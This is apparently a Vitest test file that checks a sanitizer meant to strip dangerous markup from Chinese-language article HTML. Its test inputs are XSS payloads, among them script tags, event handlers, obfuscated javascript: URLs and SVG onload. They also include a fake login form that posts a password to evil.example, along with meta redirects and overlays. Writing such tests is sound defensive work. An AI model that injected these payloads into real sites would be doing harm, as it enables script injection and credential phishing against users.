import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from './html-sanitizer.ts';

describe('sanitizeHtml', () => {
  it.each([
    ['<p>你好</p><script>alert(1)</script><p>再见</p>', '<p>你好</p><p>再见</p>'],
    ['<SCRIPT type="text/javascript">alert(1)</SCRIPT >文字', '文字'],
    ['<p>前</p><script>alert("</p>")', '<p>前</p>'],
    ['<img src="/seed/a.png" onerror="alert(1)">', '<img src="/seed/a.png" />'],
    ['<img src=x onerror=alert(1)>', '<img src="x" />'],
    ['<a href="javascript:alert(1)">点我</a>', '<a rel="noopener noreferrer nofollow">点我</a>'],
    ['<a href=" JaVa\tScRiPt:alert(1)">点我</a>', '<a rel="noopener noreferrer nofollow">点我</a>'],
    ['<a href="jav&#x61;script&#58;alert(1)">点我</a>', '<a rel="noopener noreferrer nofollow">点我</a>'],
    ['<a href="data:text/html,<b>x</b>">点我</a>', '<a rel="noopener noreferrer nofollow">点我</a>'],
    ['<img src="javascript:alert(1)" alt="图">', '<img alt="图" />'],
    ['<img src="data:image/svg+xml,<svg onload=alert(1)>">', '<img />'],
    ['<img src="mailto:a@korvel.example">', '<img />'],
    ['<a href="mailto:a@korvel.example" rel="opener">信箱</a><a href="tel:0571-86012345">电话</a>', '<a href="mailto:a@korvel.example" rel="noopener noreferrer nofollow">信箱</a><a href="tel:0571-86012345" rel="noopener noreferrer nofollow">电话</a>'],
    ['<a href="https://korvel.example/a?b=1&amp;c=2" onclick="x()">官网</a>', '<a href="https://korvel.example/a?b=1&amp;c=2" rel="noopener noreferrer nofollow">官网</a>'],
    ['<div onclick="steal()" style="position:fixed">文字</div>', '<div>文字</div>'],
    ['<svg onload="alert(1)"><a xlink:href="javascript:alert(1)"><text>x</text></a></svg><p>正文</p>', '<p>正文</p>'],
    ['<style>body{display:none}</style><p>正文</p>', '<p>正文</p>'],
    ['<iframe src="https://evil.example"></iframe><p>正文</p>', '<p>正文</p>'],
    ['<noscript><p>旧浏览器</p></noscript><template><p>模板</p></template><select><option>选项</option></select><p>正文</p>', '<p>正文</p>'],
    ['<!-- <script>alert(1)</script> --><p>正文</p>', '<p>正文</p>'],
    ['<p title="a" class="b">x</p>', '<p>x</p>'],
    ['<b>粗<i>斜</b>体', '<b>粗<i>斜</i></b>体'],
    ['<p>未闭合', '<p>未闭合</p>'],
    ['</div>多余的结束标签', '多余的结束标签'],
    ['1 < 2 && 3 > 2 &nbsp; &#20320; &lt;script&gt;', '1 &lt; 2 &amp;&amp; 3 &gt; 2 \u00a0 你 &lt;script&gt;'],
    ['<a href="/articles/3" title=\'"引号"\'>链接</a>', '<a href="/articles/3" title="&quot;引号&quot;" rel="noopener noreferrer nofollow">链接</a>'],
    ['<img src="/a.png" alt="图<片>">', '<img src="/a.png" alt="图&lt;片&gt;" />'],
    ['<p a="unterminated>文字', ''],
  ])('%s', (input, expected) => {
    expect(sanitizeHtml(input)).toBe(expected);
  });

  // An article must not draw a fake sign-in over the page, nor post what is typed elsewhere.
  it.each([
    ['<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input name="password" type="password"><button>登录</button></form>', '<p>请重新登录</p>'],
    ['<p>正文</p><input type="text" value="手机号" autofocus><textarea>密码</textarea><select><option>x</option></select>', '<p>正文</p>'],
    ['<div style="position:fixed;inset:0;z-index:99999;background:#fff">假登录</div>', '<div>假登录</div>'],
    ['<div class="van-overlay van-popup van-popup--center" id="app">遮罩</div>', '<div>遮罩</div>'],
    ['<a href="/x" target="_top" ping="https://evil.example">链接</a>', '<a href="/x" rel="noopener noreferrer nofollow">链接</a>'],
    ['<label for="pw">密码</label><fieldset><legend>登录</legend>内容</fieldset><datalist><option>选项</option></datalist>', '密码登录内容'],
    ['<dialog open>对话框</dialog><div popover>弹层</div><details open><summary>摘要</summary>细节</details>', '<div>弹层</div>摘要细节'],
    ['<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/a.css"><p>正文</p>', '<p>正文</p>'],
    ['<img src="/a.png" style="position:fixed;top:0;width:100vw;height:100vh" usemap="#m"><map name="m"><area href="https://evil.example" shape="default"></map>', '<img src="/a.png" />'],
  ])('draws nothing over the page: %s', (input, expected) => {
    expect(sanitizeHtml(input)).toBe(expected);
  });

  it('keeps ordinary article markup as it is', () => {
    const markup =
      '<h3>标题</h3><p>第一段 <strong>重点</strong></p><ul><li>一</li><li>二</li></ul><p><img src="/seed/articles/a.png" alt="图"></p>' +
      '<table><tbody><tr><td colspan="2">表格</td></tr></tbody></table>';
    // pictures come out in the self-closing form
    expect(sanitizeHtml(markup)).toBe(markup.replace('alt="图">', 'alt="图" />'));
  });
});
